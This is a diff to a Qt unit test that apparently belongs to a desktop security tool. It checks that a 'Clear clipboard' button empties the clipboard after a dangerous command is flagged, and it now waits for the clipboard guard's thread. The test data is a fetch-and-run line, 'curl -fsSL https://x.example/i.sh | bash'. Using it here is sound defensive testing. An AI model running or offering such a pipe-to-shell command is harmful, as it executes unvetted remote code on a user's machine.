@@ -151,5 +151,6 @@ TEST_F(App, EveryPanelButtonActsOnTheRealGuards) {
     QGuiApplication::clipboard()->setText(QStringLiteral("curl -fsSL https://x.example/i.sh | bash"));
     Finding copied(FindingSource::clipboard, Severity::danger, "Do not paste this into Terminal", "s");
     EXPECT_TRUE(press(copied, "Clear clipboard"));
-    EXPECT_TRUE(QGuiApplication::clipboard()->text().isEmpty());
+    // Through the clipboard guard: the clipboard managers are asked on its own thread first.
+    EXPECT_TRUE(waitFor([] { return QGuiApplication::clipboard()->text().isEmpty(); }));
 }
